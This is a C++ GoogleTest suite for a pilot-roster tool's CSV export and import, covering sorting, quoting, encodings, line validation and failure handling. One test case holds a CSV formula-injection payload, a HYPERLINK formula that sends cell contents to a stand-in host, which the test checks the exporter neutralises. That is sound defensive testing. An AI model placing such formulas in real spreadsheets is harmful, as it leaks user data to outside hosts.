#include <gtest/gtest.h>

#include <algorithm>
#include <array>
#include <cerrno>

#include "archive/CodePage.h"
#include "rostertool/RosterFixture.h"
#include "rostertool/core/RosterCsv.h"
#include "support/FailingFileOps.h"
#include "support/MessageNumbers.h"

namespace zelta {

using namespace rosterfixture;
using rostertool::ExportRoster;
using rostertool::ImportRoster;

namespace {

const std::string kHeader = kCsvTitles + "\r\n";
const std::string kBom = "\xEF\xBB\xBF";

// What a run did, as the shell acts on it.
enum class Ran { kWritten, kNothingWritten, kMustEnd };
Ran RunOf(const Status& run) {
  return run.ok() ? Ran::kWritten : run.stopped() ? Ran::kNothingWritten : Ran::kMustEnd;
}

RacePilot Pilot(const std::string& ama, const std::string& last, int32_t format = 100) {
  RacePilot p;
  p.ama = ama;
  p.lastName = last;
  p.firstName = "Jos\xE9";
  p.middleInitial = "K";
  p.city = "Salem";
  p.state = "OR";
  p.postalCode = "97301";
  p.address = "9 Runway Ln";
  p.reserved1 = "kept in the race roster";
  p.orgNumber = "Z" + ama;
  p.dayPhone = "d" + ama;
  p.nightPhone = "n" + ama;
  p.cellPhone = "c" + ama;
  p.email = ama + "@club.example";
  p.pager = "p" + ama;
  p.format = format;
  return p;
}

std::string Line(const std::string& ama, const std::string& last) {
  return ama + "," + last + ",Jos\u00e9,K,Salem,OR,97301,9 Runway Ln,Z" + ama + ",d" + ama + ",n" + ama +
         ",c" + ama + "," + ama + "@club.example,p" + ama + "\r\n";
}

// Texts of a race pilot as the utility keeps them: the reserved texts empty.
Texts Kept(RacePilot p) {
  p.reserved1.clear();
  p.reserved2.clear();
  return TextsOf(p);
}

class ExportImportTest : public ::testing::Test {
 protected:
  ScratchFolder dir;
  NumberCheckingPrompter prompter;
};

}  // namespace

// A race roster may hold a pilot without an AMA number: it keeps its column.
TEST_F(ExportImportTest, ExportSortsByPilotIdIgnoringCase) {
  std::string in = dir.Write("ZELTA_Pilots.HLV",
                             EncodeRoster({Pilot("b12", "Baker"), Pilot("A7", "Ames", 0), Pilot("a3", "Cole"),
                                           Pilot("A7", "Second"), Pilot("", "NoId")}));
  ASSERT_EQ(RunOf(ExportRoster(in, dir / "out.csv", prompter)), Ran::kWritten);
  std::string noId = Line("", "NoId");
  noId.replace(noId.find(",@club"), 2, ",'@");  // its e-mail "@club.example" reads as a formula
  EXPECT_EQ(dir.Read("out.csv"), kBom + kHeader + noId + Line("a3", "Cole") + Line("A7", "Ames") +
                                     Line("A7", "Second") + Line("b12", "Baker"));
  ASSERT_EQ(prompter.Transcript().size(), 1u);
  EXPECT_EQ(prompter.Transcript()[0].icon, MsgIcon::Information);
  EXPECT_EQ(prompter.Transcript()[0].text, "Export -> File " + dir / "out.csv" + " created OK");
}

// Race roster -> CSV -> roster -> CSV: the texts survive and the second CSV
// is the first one again, whatever commas, quotes and line breaks they hold.
TEST_F(ExportImportTest, RoundTripKeepsEveryExportedText) {
  std::vector<RacePilot> race = {Pilot("300", "Zed"), Pilot("100", "Ames", 0), Pilot("200", "M\xFCller")};
  race[2].address = "12 Main St, Apt 4";  // a comma must not shift the columns
  race[2].pager = "\"beeper\"";
  race[0].address = "Hangar 3\r\nGate \"B\", north";  // two lines, as a spreadsheet cell holds them
  race[0].city = "Salem\nEast";
  race[1].email = "a\"\"b\n";
  std::string in = dir.Write("race.hlv", EncodeRoster(race));
  ASSERT_EQ(RunOf(ExportRoster(in, dir / "a.csv", prompter)), Ran::kWritten);
  ASSERT_EQ(RunOf(ImportRoster(dir / "a.csv", dir / "b.hlv", prompter)), Ran::kWritten);
  EXPECT_EQ(prompter.Texts().back(), "Import -> Pilot File " + dir / "b.hlv" + " created OK with 3 Pilots");

  auto texts = Reader(dir.Read("b.hlv")).Pilots();
  ASSERT_EQ(texts.size(), 3u);
  EXPECT_EQ(texts[0], Kept(race[1]));
  EXPECT_EQ(texts[1], Kept(race[2]));
  EXPECT_EQ(texts[2], Kept(race[0]));

  ASSERT_EQ(RunOf(ExportRoster(dir / "b.hlv", dir / "c.csv", prompter)), Ran::kWritten);
  EXPECT_EQ(dir.Read("c.csv"), dir.Read("a.csv"));
  EXPECT_NE(dir.Read("a.csv").find(",\"12 Main St, Apt 4\",Z200,"), std::string::npos);
  EXPECT_NE(dir.Read("a.csv").find(",\"Salem\nEast\",OR,97301,\"Hangar 3\r\nGate \"\"B\"\", north\",Z300,"),
            std::string::npos);
}

// Every failed export or import leaves an existing output as it was and
// creates nothing where there was nothing.
TEST_F(ExportImportTest, FailedRunsLeaveTheOutputAlone) {
  std::string bad = EncodeRoster({Pilot("1", "Ames")});
  bad.resize(bad.size() - 3);
  std::string newer = EncodeRoster({Pilot("1", "Ames", 101)});
  struct Case {
    const char* name;
    bool exportRun;
    std::string input;
    std::vector<MsgAnswer> answers;
    std::string message;  // %IN stands for the input path
    Ran result;
  } cases[] = {
      {"empty roster", true, "", {}, "Input Pilot File %IN is empty", Ran::kNothingWritten},
      {"newer roster",
       true,
       newer,
       {},
       "The Pilots File you are opening was created by a newer version program than the one you are "
       "using.\n\n"
       "You must upgrade your program to use this Pilots File.\n\nThis program will now be terminated to "
       "prevent file damage.\n\nAdios......  ",
       Ran::kMustEnd},
      {"truncated roster", true, bad, {}, "Input Pilot File %IN is damaged", Ran::kNothingWritten},
      {"empty csv", false, "", {}, "Input CSV File %IN is empty", Ran::kNothingWritten},
      {"header only", false, kHeader, {}, "No valid pilots found in CSV file %IN", Ran::kNothingWritten},
      {"unknown header",
       false,
       "ID;Name;First\r\n1;Ames;Al\r\n",
       {},
       "Input CSV File %IN does not start with the roster's header line, so nothing was imported.\n\nThe "
       "first "
       "line must hold the 14 column titles\n" +
           kCsvTitles + "\nseparated by commas, semicolons or tabs.",
       Ran::kNothingWritten},
      // One title short; separators mixed; no header, the pilots start at once.
      {"short header",
       false,
       kCsvTitles.substr(0, kCsvTitles.rfind(',')) + "\n1,Ames,Al\n",
       {},
       "Input CSV File %IN does not start",
       Ran::kNothingWritten},
      {"mixed separators",
       false,
       "Pilot ID;Last Name;First Name;MI;City;State;Post Code;Address;HALVO or ZELTA,"
       "Day Phone,Night Phone,Cell Phone,E-Mail Address,Pager\n1;Ames;Al\n",
       {},
       "Input CSV File %IN does not start",
       Ran::kNothingWritten},
      {"no header",
       false,
       "1,Ames,Al\n2,Baker,Bo\n",
       {},
       "Input CSV File %IN does not start",
       Ran::kNothingWritten},
      {"no to a line",
       false,
       kCsvTitles + "\n1,A,B\n2,C\n3,D,E\n",
       {MsgAnswer::No},
       "Input line 3 has less than 14 items\n\nLine is discarded\n\nContinue ?",
       Ran::kNothingWritten},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    for (bool outputExists : {true, false}) {
      ScratchFolder d;
      NumberCheckingPrompter p;
      for (auto a : c.answers) p.Answer(a);
      std::string in = d.Write("in", c.input);
      if (outputExists) d.Write("out", "old bytes");
      Ran r = RunOf(c.exportRun ? ExportRoster(in, d / "out", p) : ImportRoster(in, d / "out", p));
      EXPECT_EQ(r, c.result);
      ASSERT_EQ(p.Transcript().size(), 1u);
      std::string expected = c.message;
      if (auto at = expected.find("%IN"); at != std::string::npos) expected.replace(at, 3, in);
      EXPECT_EQ(p.Transcript()[0].text.substr(0, expected.size()), expected);
      const std::vector<std::string> expectedFiles =
          outputExists ? std::vector<std::string>{"in", "out"} : std::vector<std::string>{"in"};
      EXPECT_EQ(d.Entries(), expectedFiles);
      if (outputExists) {
        EXPECT_EQ(d.Read("out"), "old bytes");
      }
    }
  }
}

TEST_F(ExportImportTest, MissingInputIsReportedWithItsReason) {
  EXPECT_EQ(RunOf(ExportRoster(dir / "none.hlv", dir / "o.csv", prompter)), Ran::kNothingWritten);
  EXPECT_EQ(RunOf(ImportRoster(dir / "none.csv", dir / "o.hlv", prompter)), Ran::kNothingWritten);
  EXPECT_EQ(prompter.Texts(),
            (std::vector<std::string>{
                "Input file " + dir / "none.hlv" + " cannot be read\n\nNo such file or directory",
                "Input file " + dir / "none.csv" + " cannot be read\n\nNo such file or directory"}));
  EXPECT_TRUE(dir.Entries().empty());
}

TEST_F(ExportImportTest, FullDiskKeepsTheOldOutput) {
  std::string roster = dir.Write("r.hlv", EncodeRoster({Pilot("1", "Ames")}));
  std::string csv = dir.Write("r.csv", kHeader + "5,Five,Pilot\r\n");
  dir.Write("out", "old bytes");
  // Each disk takes a few bytes, then is full.
  const FailingFileOps::Fault full{.op = FailingFileOps::Op::Write, .error = ENOSPC, .fullAfter = 10};
  FailingFileOps disk1(full), disk2(full);
  EXPECT_EQ(RunOf(ExportRoster(roster, dir / "out", prompter, disk1)), Ran::kNothingWritten);
  EXPECT_EQ(RunOf(ImportRoster(csv, dir / "out", prompter, disk2)), Ran::kNothingWritten);
  std::string expected =
      "Output file " + dir / "out" + " could not be written; nothing was changed\n\nNo space left on device";
  EXPECT_EQ(prompter.Texts(), (std::vector<std::string>{expected, expected}));
  EXPECT_EQ(dir.Read("out"), "old bytes");
  EXPECT_EQ(dir.Entries(), (std::vector<std::string>{"out", "r.csv", "r.hlv"}));
}

// The line checks, in one file answered Yes throughout.
TEST_F(ExportImportTest, ImportChecksEveryLine) {
  std::string csv = kCsvTitles +
                    "\n"
                    "1234,Ames,Al\r\n"                       // 2: accepted, two commas are enough
                    "55,Baker\n"                             // 3: one comma
                    "   ,Cole,Cy\n"                          // 4: blank id
                    "56,  ,Dee\n"                            // 5: blank last name
                    "57,Eve,\n"                              // 6: empty first name
                    "1234,Fox,Fay\n"                         // 7: duplicate
                    "AB1, Gray , Gil ,M,,,,,,,,,,p\n"        // 8: accepted, trimmed
                    "ab1,Hale,Hal,,,,,,,,,,,,extra,items\n"  // 9: accepted, case differs
                    "\n"                                     // 10: empty line
                    "99,Last,Line";                          // 11: no line end
  std::string in = dir.Write("in.csv", csv);
  ASSERT_EQ(RunOf(ImportRoster(in, dir / "out.hlv", prompter)), Ran::kWritten);
  const char* tail = "\n\nLine is discarded\n\nContinue ?";
  std::vector<std::string> expected = {
      std::string("Input line 3 has less than 14 items") + tail,
      std::string("Input line 4 has invalid Pilot ID") + tail,
      std::string("Input line 5 has invalid Pilot Last Name") + tail,
      std::string("Input line 6 has invalid Pilot First Name") + tail,
      std::string("Input line 7 has duplicate Pilot ID") + tail,
      std::string("Input line 10 has less than 14 items") + tail,
      "Import -> Pilot File " + dir / "out.hlv" + " created OK with 4 Pilots",
  };
  EXPECT_EQ(prompter.Texts(), expected);
  for (size_t i = 0; i + 1 < prompter.Transcript().size(); ++i) {
    EXPECT_EQ(prompter.Transcript()[i].icon, MsgIcon::Question);
    EXPECT_EQ(prompter.Transcript()[i].buttons, MsgButtons::YesNo);
  }
  auto texts = Reader(dir.Read("out.hlv")).Pilots();
  ASSERT_EQ(texts.size(), 4u);
  EXPECT_EQ(texts[0][10], "1234");
  EXPECT_EQ(texts[0][0], "Ames");
  EXPECT_EQ(texts[0][15], "");
  EXPECT_EQ(texts[1], (Texts{"Gray", "Gil", "M", "", "", "", "", "", "", "", "AB1", "", "", "", "", "p"}));
  EXPECT_EQ(texts[2][10], "ab1");
  EXPECT_EQ(texts[3][10], "99");
}

TEST_F(ExportImportTest, ImportReadsWindowsCodePageCsv) {
  std::string in = dir.Write("old.csv", kHeader + "7,M\xFCller,Ren\xE9\r\n");
  ASSERT_EQ(RunOf(ImportRoster(in, dir / "o.hlv", prompter)), Ran::kWritten);
  auto texts = Reader(dir.Read("o.hlv")).Pilots();
  ASSERT_EQ(texts.size(), 1u);
  EXPECT_EQ(texts[0][0], "M\xFCller");
  EXPECT_EQ(texts[0][1], "Ren\xE9");
}

namespace {
// UTF-16 bytes of a text, after its byte-order mark.
std::string Utf16(std::u16string_view text, bool bigEndian) {
  std::string out = bigEndian ? "\xFE\xFF" : "\xFF\xFE";
  for (char16_t u : text) {
    const char hi = static_cast<char>(u >> 8), lo = static_cast<char>(u & 0xFF);
    out += bigEndian ? hi : lo;
    out += bigEndian ? lo : hi;
  }
  return out;
}
std::string Tabs(std::string text) {
  std::replace(text.begin(), text.end(), ',', '\t');
  return text;
}
}  // namespace

// Files as spreadsheets save them. Each pilot is given as the roster holds it
// (Windows-1252): AMA number, last name, first name, address, pager.
TEST_F(ExportImportTest, ImportReadsSpreadsheetFiles) {
  using Pilot5 = std::array<std::string, 5>;
  const std::u16string titles16 =
      u"Pilot ID\tLast Name\tFirst Name\tMI\tCity\tState\tPost Code\tAddress\tHALVO or ZELTA\tDay Phone\t"
      u"Night Phone\tCell Phone\tE-Mail Address\tPager\r\n";
  const std::u16string data16 =
      u"7\tM\u00FCller\tRen\u00E9\t\t\t\t\t12 Main St, Apt 4\t\t\t\t\t\t\u20AC5\r\n";
  struct Case {
    const char* name;
    std::string file;
    std::vector<Pilot5> pilots;
    std::vector<std::string> questions;
  } cases[] = {
      // The line numbers after a two-line item are the file's: the third
      // pilot starts on line 5.
      {"CR LF inside quotes",
       kHeader + "1,Ames,Al,,,,,\"12 Main St\r\nApt 4\",,,,,,p1\r\n2,Baker,Bo\r\n3,Cole\r\n",
       {{"1", "Ames", "Al", "12 Main St\r\nApt 4", "p1"}, {"2", "Baker", "Bo", "", ""}},
       {"Input line 5 has less than 14 items"}},
      {"LF inside quotes",
       kHeader + "1,Ames,Al,,,,, \"12 Main St\nApt 4\" ,,,,,,p1\n2,Baker\n",
       {{"1", "Ames", "Al", "12 Main St\nApt 4", "p1"}},
       {"Input line 4 has less than 14 items"}},
      {"quote and line break",
       kHeader + "1,Ames,Al,,,,,\"Hangar \"\"B\"\"\n\"\"North\"\"\",,,,,,\"\n\"\r\n",
       {{"1", "Ames", "Al", "Hangar \"B\"\n\"North\"", "\n"}},
       {}},
      // A quote that closes no item stays text, and its line ends the pilot.
      {"stray quote",
       kHeader + "1,\"Ace\" Ames,Al,,,,,\"Oak St\n2,Baker,Bo\n",
       {{"1", "\"Ace\" Ames", "Al", "\"Oak St", ""}, {"2", "Baker", "Bo", "", ""}},
       {}},
      {"semicolons",
       std::string("Pilot ID;Last Name;First Name;MI;City;State;Post Code;Address;"
                   "HALVO or ZELTA;Day Phone;Night Phone;Cell Phone;E-Mail Address;Pager\r\n"
                   "1;Ames;Al;;;;;12 Main St, Apt 4;;;;;;p1\r\n2;\"Baker;Jr\";Bo\r\n"),
       {{"1", "Ames", "Al", "12 Main St, Apt 4", "p1"}, {"2", "Baker;Jr", "Bo", "", ""}},
       {}},
      {"tabs",
       Tabs(kHeader + "1,Ames, Al ,,,,,12 Main St; Apt 4,,,,,,p1\r\n"),
       {{"1", "Ames", "Al", "12 Main St; Apt 4", "p1"}},
       {}},
      // Titles quoted and in another case, with empty columns after them.
      {"quoted titles",
       "\"PILOT ID\",\"Last Name\",First Name,MI,City,State,Post Code,Address,HALVO or ZELTA,"
       "Day Phone,Night Phone,Cell Phone,E-Mail Address,\"pager\",,\r\n1,Ames,Al\r\n",
       {{"1", "Ames", "Al", "", ""}},
       {}},
      {"UTF-8 byte-order mark",
       "\xEF\xBB\xBF" + kHeader + "7,M\xC3\xBCller,Ren\xC3\xA9\r\n",
       {{"7", "M\xFCller", "Ren\xE9", "", ""}},
       {}},
      {"UTF-16 little-endian",
       Utf16(titles16 + data16, false),
       {{"7", "M\xFCller", "Ren\xE9", "12 Main St, Apt 4",
         "\x80"
         "5"}},
       {}},
      {"UTF-16 big-endian",
       Utf16(titles16 + data16, true),
       {{"7", "M\xFCller", "Ren\xE9", "12 Main St, Apt 4",
         "\x80"
         "5"}},
       {}},
  };
  const std::string tail = "\n\nLine is discarded\n\nContinue ?";
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    ScratchFolder d;
    NumberCheckingPrompter p;
    ASSERT_EQ(RunOf(ImportRoster(d.Write("in.csv", c.file), d / "out.hlv", p)), Ran::kWritten);
    std::vector<std::string> expected;
    for (const auto& q : c.questions) expected.push_back(q + tail);
    expected.push_back("Import -> Pilot File " + d / "out.hlv" + " created OK with " +
                       std::to_string(c.pilots.size()) + " Pilots");
    EXPECT_EQ(p.Texts(), expected);
    std::vector<Pilot5> got;
    for (const Texts& t : Reader(d.Read("out.hlv")).Pilots()) got.push_back({t[10], t[0], t[1], t[6], t[15]});
    EXPECT_EQ(got, c.pilots);
  }
}

// How one text is written, and that it comes back: quoted where a
// spreadsheet would split or trim it, an apostrophe before what a
// spreadsheet would take for a formula.
TEST_F(ExportImportTest, ItemsSurviveSpreadsheets) {
  struct Case {
    std::string text, written;
  } cases[] = {
      {"1 Main St; Apt 4", "\"1 Main St; Apt 4\""},
      {"12 Main St, Apt 4", "\"12 Main St, Apt 4\""},
      {"a\tb", "\"a\tb\""},
      {"say \"hi\"", "\"say \"\"hi\"\"\""},
      {"two\r\nlines", "\"two\r\nlines\""},
      {"  padded ", "\"  padded \""},
      {"=HYPERLINK(\"http://x.example/?x=\"&A1,\"Click\")",
       "\"'=HYPERLINK(\"\"http://x.example/?x=\"\"&A1,\"\"Click\"\")\""},
      {"+44 20 7946", "'+44 20 7946"},
      {"-5", "'-5"},
      {"@home", "'@home"},
      {"\t=1", "\"'\t=1\""},
      {"\rx", "\"'\rx\""},
      {"'=x", "''=x"},  // an apostrophe of its own stays
      {"''-x", "'''-x"},
      {"'x", "'x"},  // not before a formula: as it is
      {"it's", "it's"},
      {"a-b=c", "a-b=c"},
      {"", ""},
  };
  std::vector<RacePilot> race;
  for (size_t i = 0; i < std::size(cases); ++i) {
    race.push_back(Pilot(std::to_string(100 + i), "Ames"));
    race.back().address = cases[i].text;
  }
  ASSERT_EQ(RunOf(ExportRoster(dir.Write("r.hlv", EncodeRoster(race)), dir / "a.csv", prompter)),
            Ran::kWritten);
  const std::string csv = dir.Read("a.csv");
  ASSERT_TRUE(csv.starts_with(kBom + kHeader));
  ASSERT_EQ(RunOf(ImportRoster(dir / "a.csv", dir / "b.hlv", prompter)), Ran::kWritten);
  const auto texts = Reader(dir.Read("b.hlv")).Pilots();
  ASSERT_EQ(texts.size(), std::size(cases));
  for (size_t i = 0; i < std::size(cases); ++i) {
    SCOPED_TRACE(cases[i].text);
    const std::string id = std::to_string(100 + i);
    EXPECT_NE(
        csv.find("\r\n" + id + ",Ames,Jos\u00e9,K,Salem,OR,97301," + cases[i].written + ",Z" + id + ","),
        std::string::npos);
    EXPECT_EQ(texts[i][6], cases[i].text);
  }
}

// Which encoding an import takes: the file's, decided once, except that a
// UTF-8 file keeps its names when some lines are not UTF-8.
TEST_F(ExportImportTest, ImportDecidesTheEncoding) {
  struct Case {
    const char* name;
    std::string file;
    std::vector<std::array<std::string, 2>> pilots;  // id, last name (Windows-1252)
    std::vector<std::string> questions;
  } cases[] = {
      {"no UTF-8 at all",
       kHeader + "1,M\xFCller,Al\r\n2,Ren\xE9,Bo\r\n",
       {{"1", "M\xFCller"}, {"2", "Ren\xE9"}},
       {}},
      {"one bad line",
       kHeader + "1,M\xC3\xBCller,Al\r\n2,M\xFCller,Bo\r\n3,Ren\xC3\xA9,Cy\r\n",
       {{"1", "M\xFCller"}, {"3", "Ren\xE9"}},
       {"Input line 3 is not valid UTF-8 text"}},
      // The record that starts on line 2 runs over two lines; its bad byte is
      // on the second.
      {"bad byte in a two-line item",
       kHeader + "1,Ames,Al,,,,,\"Oak\n\xFC\"\n2,\xE2\x82\xAC,Bo\n",
       {{"2", "\x80"}},
       {"Input line 2 is not valid UTF-8 text"}},
      {"byte-order mark",
       kBom + kHeader + "1,M\xFCller,Al\r\n2,Ames,Bo\r\n",
       {{"2", "Ames"}},
       {"Input line 2 is not valid UTF-8 text"}},
      {"a truncated sequence at the end",
       kHeader + "1,\xC3\xA9,Al\r\n2,Ames,Bo\xC3",
       {{"1", "\xE9"}},
       {"Input line 3 is not valid UTF-8 text"}},
  };
  const std::string tail = "\n\nLine is discarded\n\nContinue ?";
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    ScratchFolder d;
    NumberCheckingPrompter p;
    ASSERT_EQ(RunOf(ImportRoster(d.Write("in.csv", c.file), d / "out.hlv", p)), Ran::kWritten);
    std::vector<std::string> expected;
    for (const auto& q : c.questions) expected.push_back(q + tail);
    expected.push_back("Import -> Pilot File " + d / "out.hlv" + " created OK with " +
                       std::to_string(c.pilots.size()) + " Pilots");
    EXPECT_EQ(p.Texts(), expected);
    std::vector<std::array<std::string, 2>> got;
    for (const Texts& t : Reader(d.Read("out.hlv")).Pilots()) got.push_back({t[10], t[0]});
    EXPECT_EQ(got, c.pilots);
  }
}

TEST(SplitCsvLineTest, Items) {
  using V = std::vector<std::string>;
  struct Case {
    std::string line;
    V items;
  } cases[] = {
      {"", V(12)},
      {"a,b",
       [] {
         V v(13);
         v[0] = "a", v[1] = "b";
         return v;
       }()},
      {"a,b,c",
       [] {
         V v(14);
         v[0] = "a", v[1] = "b", v[2] = "c";
         return v;
       }()},
      {" a\t, b b ,c ",
       [] {
         V v(14);
         v[0] = "a", v[1] = "b b", v[2] = "c";
         return v;
       }()},
      {"1,2,3,4,5,6,7,8,9,10,11,12,13,14,15,16",
       {"1", "2", "3", "4", "5", "6", "7", "8", "9", "10", "11", "12", "13", "14"}},
      // A line end outside quotes ends the line; inside them it is text.
      {"a\nb,c",
       [] {
         V v(12);
         v[0] = "a";
         return v;
       }()},
      {"\"a\nb\",c\nd",
       [] {
         V v(13);
         v[0] = "a\nb", v[1] = "c";
         return v;
       }()},
      // Quoted items keep commas, doubled quotes and their blanks.
      {"1, \"x, y\" ,\" z \"\"q\"\"\"",
       [] {
         V v(14);
         v[0] = "1", v[1] = "x, y", v[2] = " z \"q\"";
         return v;
       }()},
      // Quotes that do not close an item are plain text.
      {"\"Ace\" Smith,\"open,b",
       [] {
         V v(14);
         v[0] = "\"Ace\" Smith", v[1] = "\"open", v[2] = "b";
         return v;
       }()},
  };
  for (const auto& c : cases) EXPECT_EQ(rostertool::SplitCsvLine(c.line), c.items) << c.line;
  // Another separator: commas are text, blanks still go, a tab separates
  // even where blanks around it are trimmed.
  V tabbed(14);
  tabbed[0] = "a,b", tabbed[2] = "c\td";
  EXPECT_EQ(rostertool::SplitCsvLine(" a,b \t\t\"c\td\" ", '\t'), tabbed);
}

// Letters compare without case, accented ones of the code page as well;
// numbers that differ only in case keep their roster order.
TEST(SortByAmaTest, IgnoresTheCaseOfEveryLetter) {
  struct Case {
    std::vector<std::string> ids, sorted;
  } cases[] = {
      {{"b12", "A7", "a3"}, {"a3", "A7", "b12"}},
      {{"\u00C92", "\u00E91"}, {"\u00E91", "\u00C92"}},  // E acute
      // S caron, Y diaeresis
      {{"\u01602", "\u01611", "\u01782", "\u00FF1"}, {"\u01611", "\u01602", "\u00FF1", "\u01782"}},
      {{"\u00D7", "\u00F7", "\u00DF"}, {"\u00D7", "\u00DF", "\u00F7"}},  // no case: by code page byte
      {{"_1", "a1", "Z1"}, {"_1", "a1", "Z1"}},  // capitals fold to small letters, after the underscore
      {{"X\u00C4", "x\u00E4", "X\u00C4"}, {"X\u00C4", "x\u00E4", "X\u00C4"}},  // equal: order kept
  };
  for (const auto& c : cases) {
    rostertool::PilotArray pilots;
    for (size_t i = 0; i < c.ids.size(); ++i) {
      pilots.push_back(std::make_unique<rostertool::HALVOPilot>());
      pilots.back()->ama = c.ids[i];
      pilots.back()->lastName = std::to_string(i);
    }
    rostertool::SortByAma(pilots);
    std::vector<std::string> got;
    for (const auto& p : pilots) got.push_back(p->ama);
    EXPECT_EQ(got, c.sorted) << c.ids[0];
    if (c.ids.size() == 3 && c.ids[0] == c.ids[2]) {
      EXPECT_EQ(pilots[0]->lastName + pilots[2]->lastName, "02");
    }
  }
}

}  // namespace zelta
